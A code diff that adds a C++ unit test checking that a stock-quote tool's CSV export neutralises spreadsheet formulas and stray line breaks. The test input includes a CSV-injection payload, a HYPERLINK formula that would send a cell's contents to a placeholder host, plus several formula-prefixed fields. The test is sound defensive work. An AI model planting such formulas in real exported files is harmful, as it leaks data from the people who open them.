@@ -182,6 +182,42 @@ TEST_F(ExtraFilesTest, HostileNamesAreQuotedInTheCsvAndCodesEscapedInTheChart) {
   expectWellFormedXml(dir.file(kSvg));
 }
 
+// Downloaded texts reach the CSV file as texts: a formula behind a leading "'", a price that
+// ends its quote line without the line end, a price text "Not found!" as read; the report is
+// the same as ever.
+TEST_F(ExtraFilesTest, InputTextsReachTheCsvAsTextsNeverAsFormulasOrLineEnds) {
+  std::map<std::string, std::string> files =
+      exchangeFiles({{"=CODE", "@Name", '+', '-', "10.00", "11.00"},
+                     {"PLAIN", "Plain", 'A', 'B', "4.00", "5.00"}},
+                    kReference, kTarget);
+  files["AANDELEN.LST"] += listLine("LAST", "Last field", 'A', 'B') +
+                           listLine("TEXT", "Text price", 'A', 'B') +
+                           listLine("LINK", "Link", 'A', 'B');
+  files["1997.PRN"] += "LAST,D," + kReference + ",1.00,1.00,1.00,20.00\r\n" +
+                       quoteLine("TEXT", kReference, "Not found!") +
+                       quoteLine("LINK", kReference, "=HYPERLINK(\"http://x/?\"&B31)");
+  files["1998.PRN"] += "LAST,D," + kTarget + ",1.00,1.00,1.00,30.00\n" +
+                       quoteLine("TEXT", kTarget, "2.00") + quoteLine("LINK", kTarget, "1.00");
+  for (const auto& [name, bytes] : files) write(name, bytes);
+  std::string out = run({"--csv", kTarget}).out;
+  EXPECT_NE(out.find(creating(kCsv)), std::string::npos) << out;
+  std::string csv = read(kCsv);
+  EXPECT_NE(csv.find(",'=CODE,'@Name,'+,'-,10.00,11.00,10,"), std::string::npos) << csv;
+  EXPECT_NE(csv.find(",LAST,Last field,A,B,20.00,30.00,50,"), std::string::npos) << csv;
+  EXPECT_NE(csv.find(",TEXT,Text price,A,B,Not found!,2.00,"), std::string::npos) << csv;
+  EXPECT_NE(csv.find(",\"'=HYPERLINK(\"\"http://x/?\"\"&B31)\",1.00,"), std::string::npos) << csv;
+  for (const Row& row : parseCsv(csv)) {
+    for (const std::string& field : row) {
+      EXPECT_EQ(field.find_first_of("\r\n"), std::string::npos) << field;
+    }
+  }
+  // The report as without the option.
+  std::string report = read(kTarget);
+  std::remove(dir.file(kTarget).c_str());
+  EXPECT_EQ(run({kTarget}).out, out.substr(0, out.size() - creating(kCsv).size()));
+  EXPECT_EQ(read(kTarget), report);
+}
+
 TEST_F(ExtraFilesTest, OlderFilesAreReplacedAndPlantedLinksNotFollowed) {
   if (kOnWindows) GTEST_SKIP() << "links need POSIX";
   writeExchange(market);
